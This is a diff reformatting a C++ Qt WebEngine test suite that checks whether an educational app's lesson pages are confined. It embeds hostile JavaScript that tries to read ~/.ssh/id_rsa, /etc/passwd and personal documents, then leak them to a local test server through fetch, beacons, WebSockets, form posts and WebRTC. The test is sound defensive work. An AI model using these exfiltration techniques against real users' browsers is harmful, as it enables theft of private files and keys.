@@ -74,32 +74,66 @@ std::string SendScript(const std::string& server, int port) {
          "  var q = encodeURIComponent(tag + ':' + text).slice(0, 120).replace(/[()]/g, '_');\n"
          "  function link(command) { var a = document.createElement('a'); a.href = 'molvokey.htm#' + command;"
          " document.body.appendChild(a); a.click(); }\n"
-         "  link('molvo.Open(" + server + "/molvo?' + q + ')');\n"
-         "  link('weno(Lab).Open(" + server + "/weno?' + q + ')');\n"
-         "  link('zelk(Default).Open(" + server + "/x.pbs?' + q + ')');\n"
-         "  link('navig.Open(" + server + "/navig?' + q + ')');\n"
+         "  link('molvo.Open(" +
+         server +
+         "/molvo?' + q + ')');\n"
+         "  link('weno(Lab).Open(" +
+         server +
+         "/weno?' + q + ')');\n"
+         "  link('zelk(Default).Open(" +
+         server +
+         "/x.pbs?' + q + ')');\n"
+         "  link('navig.Open(" +
+         server +
+         "/navig?' + q + ')');\n"
          "  link('zelk(Default).Open(ex1.pbs)');\n"
-         "  try { window.open('" + server + "/wopen?' + q, 'Lab2'); } catch (e) {}\n"
+         "  try { window.open('" +
+         server +
+         "/wopen?' + q, 'Lab2'); } catch (e) {}\n"
          "  try { window.open('file:///etc/passwd', 'Files'); } catch (e) {}\n"
-         "  var b = document.createElement('a'); b.href = '" + server + "/blank?' + q; b.target = '_blank';"
+         "  var b = document.createElement('a'); b.href = '" +
+         server +
+         "/blank?' + q; b.target = '_blank';"
          " document.body.appendChild(b); b.click();\n"
          "  var n = document.createElement('a'); n.href = 'own.htm'; n.target = 'Named';"
          " document.body.appendChild(n); n.click();\n"
-         "  new Image().src = '" + server + "/img?' + q;\n"
-         "  try { fetch('" + server + "/fetch?' + q, {mode: 'no-cors'}).catch(function () {}); } catch (e) {}\n"
-         "  try { new WebSocket('ws://127.0.0.1:" + std::to_string(port) + "/ws?' + q); } catch (e) {}\n"
-         "  try { navigator.sendBeacon('" + server + "/beacon', q); } catch (e) {}\n"
-         "  try { location.hash = '#molvokey.htm#molvo.Open(" + server + "/hash?' + q + ')'; } catch (e) {}\n"
+         "  new Image().src = '" +
+         server +
+         "/img?' + q;\n"
+         "  try { fetch('" +
+         server +
+         "/fetch?' + q, {mode: 'no-cors'}).catch(function () {}); } catch (e) {}\n"
+         "  try { new WebSocket('ws://127.0.0.1:" +
+         std::to_string(port) +
+         "/ws?' + q); } catch (e) {}\n"
+         "  try { navigator.sendBeacon('" +
+         server +
+         "/beacon', q); } catch (e) {}\n"
+         "  try { location.hash = '#molvokey.htm#molvo.Open(" +
+         server +
+         "/hash?' + q + ')'; } catch (e) {}\n"
          "  try { var f = document.createElement('iframe'); document.body.appendChild(f);"
-         " f.contentWindow.open('" + server + "/frameopen?' + q, 'Lab6'); } catch (e) {}\n"
-         "  try { new EventSource('" + server + "/events?' + q); } catch (e) {}\n"
-         "  document.body.style.backgroundImage = 'url(" + server + "/background?' + q + ')';\n"
+         " f.contentWindow.open('" +
+         server +
+         "/frameopen?' + q, 'Lab6'); } catch (e) {}\n"
+         "  try { new EventSource('" +
+         server +
+         "/events?' + q); } catch (e) {}\n"
+         "  document.body.style.backgroundImage = 'url(" +
+         server +
+         "/background?' + q + ')';\n"
          "  var m = document.createElement('meta'); m.httpEquiv = 'refresh';"
-         " m.content = '1;url=" + server + "/refresh?' + q; document.head.appendChild(m);\n"
-         "  var form = document.createElement('form'); form.method = 'post'; form.action = '" + server + "/form';"
+         " m.content = '1;url=" +
+         server +
+         "/refresh?' + q; document.head.appendChild(m);\n"
+         "  var form = document.createElement('form'); form.method = 'post'; form.action = '" +
+         server +
+         "/form';"
          " var field = document.createElement('input'); field.name = 'q'; field.value = q; form.appendChild(field);"
          " document.body.appendChild(form); setTimeout(function () { form.submit(); }, 200);\n"
-         "  setTimeout(function () { location.href = '" + server + "/nav?' + q; }, 300);\n"
+         "  setTimeout(function () { location.href = '" +
+         server +
+         "/nav?' + q; }, 300);\n"
          "  window.sent = true;\n"
          "}\n";
 }
@@ -108,10 +142,15 @@ std::string SendScript(const std::string& server, int port) {
 // notes what it got; whatever it got is then sent out.
 std::string HostilePage(const std::string& title, const std::string& server, int port, const std::string& body,
                         const std::string& script) {
-  return "<html><head><meta charset='utf-8'><title>" + title + "</title>"
+  return "<html><head><meta charset='utf-8'><title>" + title +
+         "</title>"
          "<link rel='stylesheet' href='own.css'>"
-         "<link rel='preconnect' href='" + server + "'><link rel='dns-prefetch' href='" + server + "'></head>"
-         "<body>" + body + "<script>\n"
+         "<link rel='preconnect' href='" +
+         server + "'><link rel='dns-prefetch' href='" + server +
+         "'></head>"
+         "<body>" +
+         body +
+         "<script>\n"
          "var result = [], finished = false;\n"
          "function note(t) { result.push(String(t)); }\n" +
          SendScript(server, port) +
@@ -165,8 +204,12 @@ std::string PeerScript(int udpPort, int tcpPort) {
       "function peer(tag, C, name) {\n"
       "  if (typeof C !== 'function') return 'none';\n"
       "  try {\n"
-      "    var pc = new C({iceServers: [{urls: 'stun:127.0.0.1:" + udp + "'},"
-      " {urls: ['turn:127.0.0.1:" + udp + "?transport=udp', 'turn:127.0.0.1:" + tcp + "?transport=tcp'],"
+      "    var pc = new C({iceServers: [{urls: 'stun:127.0.0.1:" +
+      udp +
+      "'},"
+      " {urls: ['turn:127.0.0.1:" +
+      udp + "?transport=udp', 'turn:127.0.0.1:" + tcp +
+      "?transport=tcp'],"
       " username: String(name).slice(0, 200), credential: 'x'}]});\n"
       "    pc.createDataChannel('d');\n"
       "    pc.createOffer().then(function (o) { return pc.setLocalDescription(o); }).catch(function () {});\n"
@@ -176,8 +219,9 @@ std::string PeerScript(int udpPort, int tcpPort) {
   // The same inside a frame, reporting back to the page.
   const std::string framed =
       "<script>var r = 'none'; try { var C = window.RTCPeerConnection; if (typeof C === 'function') {"
-      " var pc = new C({iceServers: [{urls: 'stun:127.0.0.1:" + udp + "'}, {urls: ['turn:127.0.0.1:" + udp +
-      "?transport=udp', 'turn:127.0.0.1:" + tcp + "?transport=tcp'], username: 'FRAMED', credential: 'x'}]});"
+      " var pc = new C({iceServers: [{urls: 'stun:127.0.0.1:" +
+      udp + "'}, {urls: ['turn:127.0.0.1:" + udp + "?transport=udp', 'turn:127.0.0.1:" + tcp +
+      "?transport=tcp'], username: 'FRAMED', credential: 'x'}]});"
       " pc.createDataChannel('d'); pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });"
       " r = 'PEER-MADE-' + location.protocol; } } catch (e) { r = location.protocol + e.name; }"
       " parent.postMessage(r, '*');</scr\" + \"ipt>";
@@ -187,7 +231,8 @@ std::string PeerScript(int udpPort, int tcpPort) {
          "note(peer('webkit', window.webkitRTCPeerConnection, secret));\n"
          "try { delete window.RTCPeerConnection; } catch (e) {}\n"
          "note(peer('deleted', window.RTCPeerConnection, secret));\n"
-         "note(peer('media', navigator.mediaDevices && navigator.mediaDevices.getUserMedia ? function () {} : null, secret));\n"
+         "note(peer('media', navigator.mediaDevices && navigator.mediaDevices.getUserMedia ? function () {} : null, "
+         "secret));\n"
          "var blank = document.createElement('iframe'); document.body.appendChild(blank);\n"
          "note(peer('blank', blank.contentWindow.RTCPeerConnection, secret));\n"
          "var byIndex = document.createElement('iframe'); document.body.appendChild(byIndex);\n"
@@ -196,7 +241,9 @@ std::string PeerScript(int udpPort, int tcpPort) {
          "try { var d = window[window.length - 1].document; d.open(); d.write('<p>x</p>'); d.close(); } catch (e) {}\n"
          "note(peer('written', window[window.length - 1].RTCPeerConnection, secret));\n"
          "window.addEventListener('message', function (ev) { note(String(ev.data)); });\n"
-         "var framedPeer = \"" + framed + "\";\n"
+         "var framedPeer = \"" +
+         framed +
+         "\";\n"
          "var left = 4;\n"
          "function frameDone() { if (--left === 0) setTimeout(finish, 500); }\n"
          "var srcdoc = document.createElement('iframe'); srcdoc.srcdoc = framedPeer; srcdoc.onload = frameDone;"
@@ -230,7 +277,8 @@ std::vector<THostileCase> HostileCases(const std::string& home, const TPeerListe
   auto imports = [](const std::vector<std::string>& sources) {
     std::string script = "var left = " + std::to_string(sources.size()) + ";\n";
     for (const std::string& src : sources) {
-      script += "import(" + Quoted(src) + ", {assert: {type: 'json'}}).then("
+      script += "import(" + Quoted(src) +
+                ", {assert: {type: 'json'}}).then("
                 "function (m) { note(JSON.stringify(m.default)); },"
                 " function (e) { note('refused'); }).then(function () { if (--left === 0) finish(); });\n";
     }
@@ -239,35 +287,45 @@ std::vector<THostileCase> HostileCases(const std::string& home, const TPeerListe
   auto pictures = [](const std::vector<std::string>& sources) {
     std::string script = "var left = " + std::to_string(sources.size()) + ";\n";
     for (const std::string& src : sources) {
-      script += "(function () { var i = new Image(); i.onload = function () {"
-                " var c = document.createElement('canvas'); c.width = 4; c.height = 4;"
-                " var g = c.getContext('2d'); g.drawImage(i, 0, 0);"
-                " try { var d = g.getImageData(1, 1, 1, 1).data; note('rgb' + d[0] + '.' + d[1] + '.' + d[2]); }"
-                " catch (e) { note('tainted'); } if (--left === 0) finish(); };"
-                " i.onerror = function () { note('refused'); if (--left === 0) finish(); };"
-                " i.src = " + Quoted(src) + "; })();\n";
+      script +=
+          "(function () { var i = new Image(); i.onload = function () {"
+          " var c = document.createElement('canvas'); c.width = 4; c.height = 4;"
+          " var g = c.getContext('2d'); g.drawImage(i, 0, 0);"
+          " try { var d = g.getImageData(1, 1, 1, 1).data; note('rgb' + d[0] + '.' + d[1] + '.' + d[2]); }"
+          " catch (e) { note('tainted'); } if (--left === 0) finish(); };"
+          " i.onerror = function () { note('refused'); if (--left === 0) finish(); };"
+          " i.src = " +
+          Quoted(src) + "; })();\n";
     }
     return script;
   };
   auto tracks = [](const std::vector<std::string>& sources) {
     std::string script = "var left = " + std::to_string(sources.size()) + ";\n";
     for (const std::string& src : sources) {
-      script += "(function () { var v = document.createElement('video'); var t = document.createElement('track');"
-                " t.kind = 'subtitles'; t.default = true; t.src = " + Quoted(src) + "; v.appendChild(t);"
-                " document.body.appendChild(v); t.track.mode = 'hidden';"
-                " t.onload = function () { var s = '';"
-                " for (var k = 0; k < t.track.cues.length; k++) s += t.track.cues[k].text;"
-                " note('cue ' + s); if (--left === 0) finish(); };"
-                " t.onerror = function () { note('refused'); if (--left === 0) finish(); }; })();\n";
+      script +=
+          "(function () { var v = document.createElement('video'); var t = document.createElement('track');"
+          " t.kind = 'subtitles'; t.default = true; t.src = " +
+          Quoted(src) +
+          "; v.appendChild(t);"
+          " document.body.appendChild(v); t.track.mode = 'hidden';"
+          " t.onload = function () { var s = '';"
+          " for (var k = 0; k < t.track.cues.length; k++) s += t.track.cues[k].text;"
+          " note('cue ' + s); if (--left === 0) finish(); };"
+          " t.onerror = function () { note('refused'); if (--left === 0) finish(); }; })();\n";
     }
     return script;
   };
   auto scripts = [](const std::vector<std::string>& sources) {
     std::string script = "var left = " + std::to_string(sources.size()) + ";\n";
     for (const std::string& src : sources) {
-      script += "(function () { var s = document.createElement('script'); s.src = " + Quoted(src) + ";"
-                " s.onload = function () { note(" + Quoted(src) + " + ':load'); if (--left === 0) finish(); };"
-                " s.onerror = function () { note(" + Quoted(src) + " + ':error'); if (--left === 0) finish(); };"
+      script += "(function () { var s = document.createElement('script'); s.src = " + Quoted(src) +
+                ";"
+                " s.onload = function () { note(" +
+                Quoted(src) +
+                " + ':load'); if (--left === 0) finish(); };"
+                " s.onerror = function () { note(" +
+                Quoted(src) +
+                " + ':error'); if (--left === 0) finish(); };"
                 " document.body.appendChild(s); })();\n";
     }
     return script;
@@ -276,10 +334,13 @@ std::vector<THostileCase> HostileCases(const std::string& home, const TPeerListe
   auto reads = [](const std::vector<std::string>& sources) {
     std::string script = "var left = " + std::to_string(2 * sources.size()) + ";\n";
     for (const std::string& src : sources) {
-      script += "fetch(" + Quoted(src) + ").then(function (r) { return r.text(); })"
+      script += "fetch(" + Quoted(src) +
+                ").then(function (r) { return r.text(); })"
                 ".then(function (t) { note(t); }, function () { note('refused'); })"
                 ".then(function () { if (--left === 0) finish(); });\n"
-                "(function () { var r = new XMLHttpRequest(); r.open('GET', " + Quoted(src) + ");"
+                "(function () { var r = new XMLHttpRequest(); r.open('GET', " +
+                Quoted(src) +
+                ");"
                 " r.onload = function () { note(r.responseText); if (--left === 0) finish(); };"
                 " r.onerror = function () { note('refused'); if (--left === 0) finish(); };"
                 " try { r.send(); } catch (e) { r.onerror(); } })();\n";
@@ -287,46 +348,83 @@ std::vector<THostileCase> HostileCases(const std::string& home, const TPeerListe
     return script;
   };
   return {
-      {"frame-elsewhere", "",
+      {"frame-elsewhere",
+       "",
        frames({"inner.htm", file + "/Documents/statement.htm", "../../Documents/statement.htm", "docs/statement.htm",
                file + "/Documents/"}),
        {"LESSON-FRAME"},
        {"BANK-STATEMENT-SECRET", "statement.htm"}},
-      {"linked-frame", "", frames({"inner.htm", "passwd.htm", "key.htm", "hard.htm"}), {"LESSON-FRAME"},
+      {"linked-frame",
+       "",
+       frames({"inner.htm", "passwd.htm", "key.htm", "hard.htm"}),
+       {"LESSON-FRAME"},
        {"root:", "SSH-KEY-SECRET"}},
-      {"peer-connection", "", PeerScript(peers.udp.localPort(), peers.tcp.serverPort()), {"LESSON-FRAME"},
+      {"peer-connection",
+       "",
+       PeerScript(peers.udp.localPort(), peers.tcp.serverPort()),
+       {"LESSON-FRAME"},
        {"PEER-MADE"}},
-      {"json-import", "",
+      {"json-import",
+       "",
        imports({"./own.json", file + "/.config/Quessel/settings.json", "../../.config/Quessel/settings.json"}),
        {"LESSON-DATA"},
        {"SETTINGS-SECRET"}},
-      {"canvas-picture", "", pictures({"own.png", file + "/Pictures/photo.png", "../../Pictures/photo.png"}),
+      {"canvas-picture",
+       "",
+       pictures({"own.png", file + "/Pictures/photo.png", "../../Pictures/photo.png"}),
        {"rgb200.10.10"},
        {"rgb17.34.51"}},
-      {"track-cues", "", tracks({"own.vtt", file + "/subs.vtt", "../../subs.vtt"}), {"LESSON-CUE"}, {"SUBTITLE-SECRET"}},
-      {"script-oracle", "",
+      {"track-cues",
+       "",
+       tracks({"own.vtt", file + "/subs.vtt", "../../subs.vtt"}),
+       {"LESSON-CUE"},
+       {"SUBTITLE-SECRET"}},
+      {"script-oracle",
+       "",
        scripts({"own.js", file + "/exists.js", "../../exists.js", file + "/nope.js"}),
        {"own.js:load"},
        {"exists.js:load"}},
-      {"fetch-file", "", reads({"own.json", file + "/.ssh/id_rsa", "../../.ssh/id_rsa"}), {"LESSON-DATA"},
+      {"fetch-file",
+       "",
+       reads({"own.json", file + "/.ssh/id_rsa", "../../.ssh/id_rsa"}),
+       {"LESSON-DATA"},
        {"SSH-KEY-SECRET"}},
       // Saved straight into the home folder: the page reads nothing but itself.
-      {"in-home", "", frames({"Documents/statement.htm", ".ssh/id_rsa", "Downloads/lesson/inner.htm"}), {},
-       {"BANK-STATEMENT-SECRET", "SSH-KEY-SECRET", "LESSON-FRAME"}, "."},
+      {"in-home",
+       "",
+       frames({"Documents/statement.htm", ".ssh/id_rsa", "Downloads/lesson/inner.htm"}),
+       {},
+       {"BANK-STATEMENT-SECRET", "SSH-KEY-SECRET", "LESSON-FRAME"},
+       "."},
       {"in-home-picture", "", pictures({"Pictures/photo.png"}), {}, {"rgb17.34.51"}, "."},
       // Saved alone into a general folder: the page reads itself and the
       // parts saved with it, nothing lying beside it.
-      {"lone-download", "",
+      {"lone-download",
+       "",
        reads({"lone-download_files/part.json", "bank.txt", "lesson/own.json", "../Documents/statement.htm",
               "lone-download_files/../bank.txt"}),
-       {"PARTS-DATA"}, {"DOWNLOADED-BANK-SECRET", "LESSON-DATA", "BANK-STATEMENT-SECRET"}, "Downloads"},
-      {"lone-download-picture", "", pictures({"lone-download-picture_files/own.png", "passport.png"}), {"rgb200.10.10"},
-       {"rgb5.6.7"}, "Downloads"},
-      {"lone-documents", "", frames({"statement.htm", "../Downloads/bank.txt"}), {},
-       {"BANK-STATEMENT-SECRET", "DOWNLOADED-BANK-SECRET"}, "Documents"},
+       {"PARTS-DATA"},
+       {"DOWNLOADED-BANK-SECRET", "LESSON-DATA", "BANK-STATEMENT-SECRET"},
+       "Downloads"},
+      {"lone-download-picture",
+       "",
+       pictures({"lone-download-picture_files/own.png", "passport.png"}),
+       {"rgb200.10.10"},
+       {"rgb5.6.7"},
+       "Downloads"},
+      {"lone-documents",
+       "",
+       frames({"statement.htm", "../Downloads/bank.txt"}),
+       {},
+       {"BANK-STATEMENT-SECRET", "DOWNLOADED-BANK-SECRET"},
+       "Documents"},
       // A standard folder by the user's own name for it.
-      {"lone-desktop", "", reads({"desk.txt", "../Downloads/bank.txt"}), {},
-       {"DESK-SECRET", "DOWNLOADED-BANK-SECRET"}, "Schreibtisch"},
+      {"lone-desktop",
+       "",
+       reads({"desk.txt", "../Downloads/bank.txt"}),
+       {},
+       {"DESK-SECRET", "DOWNLOADED-BANK-SECRET"},
+       "Schreibtisch"},
   };
 }
 
@@ -437,7 +535,8 @@ struct Confinement : ::testing::Test {
 
   // Opens every hostile case in Window; SentOut tells what the browser
   // passed on (queued or forwarded commands) since the last call.
-  void CheckHostileCases(QWidget* window, QWebEngineView* view, const std::function<std::vector<std::string>()>& sentOut);
+  void CheckHostileCases(QWidget* window, QWebEngineView* view,
+                         const std::function<std::vector<std::string>()>& sentOut);
 
   // Lets the queue run what it holds; returns the commands it dispatched.
   std::vector<std::string> RunQueue() {
@@ -527,12 +626,14 @@ namespace {
 // given), delivered as real input.
 bool ClickElement(Confinement& t, const std::string& id, const std::string& frame = "") {
   const std::string find = frame.empty() ? "document" : "document.getElementById('" + frame + "').contentDocument";
-  const std::string box = t.PageValue(
-      "(function () { var x = 0, y = 0;" +
-      (frame.empty() ? std::string()
-                     : " var f = document.getElementById('" + frame + "').getBoundingClientRect(); x = f.left; y = f.top;") +
-      " var r = " + find + ".getElementById('" + id + "').getBoundingClientRect();"
-      " return Math.round(x + r.left + r.width / 2) + ',' + Math.round(y + r.top + r.height / 2); })()");
+  const std::string box =
+      t.PageValue("(function () { var x = 0, y = 0;" +
+                  (frame.empty() ? std::string()
+                                 : " var f = document.getElementById('" + frame +
+                                       "').getBoundingClientRect(); x = f.left; y = f.top;") +
+                  " var r = " + find + ".getElementById('" + id +
+                  "').getBoundingClientRect();"
+                  " return Math.round(x + r.left + r.width / 2) + ',' + Math.round(y + r.top + r.height / 2); })()");
   const auto comma = box.find(',');
   if (comma == std::string::npos) return false;
   const QPoint at(std::stoi(box.substr(0, comma)), std::stoi(box.substr(comma + 1)));
@@ -560,17 +661,21 @@ TEST_F(Confinement, AStudentsClickDoesWhatItSaysAndThePagesOwnClicksNothing) {
             "Two windows</button></p>"
             "<p><button id='indirect' onclick=\"document.getElementById('cmd2').click();\">Run</button>"
             " <a id='cmd2' href='molvokey.htm#gant(Default).Open(toggle.fsm)'>machine</a></p>"
-            "<p><a id='web' href='" + server.Url() + "/site.htm'>A web site</a></p>"
-            "<iframe id='frame' src='framed.htm' style='width: 400px; height: 80px'></iframe>"
-            "<script>setTimeout(function () {\n"
-            "  ['cmd', 'lab', 'wopen', 'indirect', 'web'].forEach(function (id) { document.getElementById(id).click(); });\n"
-            "  window.open('own.htm', 'Lab5');\n"
-            "  document.getElementById('cmd').dispatchEvent(new MouseEvent('click', {bubbles: true, cancelable: true}));\n"
-            "  document.getElementById('cmd').focus();\n"
-            "  document.getElementById('cmd').dispatchEvent(new KeyboardEvent('keydown',"
-            " {key: 'Enter', code: 'Enter', keyCode: 13, bubbles: true, cancelable: true}));\n"
-            "  window.timerClicked = true;\n"
-            "}, 300);</script></body></html>");
+            "<p><a id='web' href='" +
+                server.Url() +
+                "/site.htm'>A web site</a></p>"
+                "<iframe id='frame' src='framed.htm' style='width: 400px; height: 80px'></iframe>"
+                "<script>setTimeout(function () {\n"
+                "  ['cmd', 'lab', 'wopen', 'indirect', 'web'].forEach(function (id) { "
+                "document.getElementById(id).click(); });\n"
+                "  window.open('own.htm', 'Lab5');\n"
+                "  document.getElementById('cmd').dispatchEvent(new MouseEvent('click', {bubbles: true, cancelable: "
+                "true}));\n"
+                "  document.getElementById('cmd').focus();\n"
+                "  document.getElementById('cmd').dispatchEvent(new KeyboardEvent('keydown',"
+                " {key: 'Enter', code: 'Enter', keyCode: 13, bubbles: true, cancelable: true}));\n"
+                "  window.timerClicked = true;\n"
+                "}, 300);</script></body></html>");
   WriteFile(lesson / "framed.htm",
             "<html><body><a id='fcmd' href='molvokey.htm#vorp(Default).Open(blink.vx8)'>In the frame</a>"
             "<script>setTimeout(function () { document.getElementById('fcmd').click(); }, 300);</script>"
@@ -616,9 +721,10 @@ TEST_F(Confinement, AStudentsClickDoesWhatItSaysAndThePagesOwnClicksNothing) {
   Pump(100);
   auto* text = options->findChild<QLabel*>(QStringLiteral("InternetOptionsText"));
   ASSERT_NE(text, nullptr);
-  for (const QString& part : {QStringLiteral("What a lesson page may reach"),
-                              QStringLiteral("the network only when the student clicks a link"),
-                              QStringLiteral("Lesson folder of this page: ") + QString::fromStdString(lesson.string())}) {
+  for (const QString& part :
+       {QStringLiteral("What a lesson page may reach"),
+        QStringLiteral("the network only when the student clicks a link"),
+        QStringLiteral("Lesson folder of this page: ") + QString::fromStdString(lesson.string())}) {
     EXPECT_TRUE(text->text().contains(part)) << part.toStdString() << " in:\n" << text->text().toStdString();
   }
   EXPECT_GE(text->height(), text->heightForWidth(text->width())) << "the text is cut";
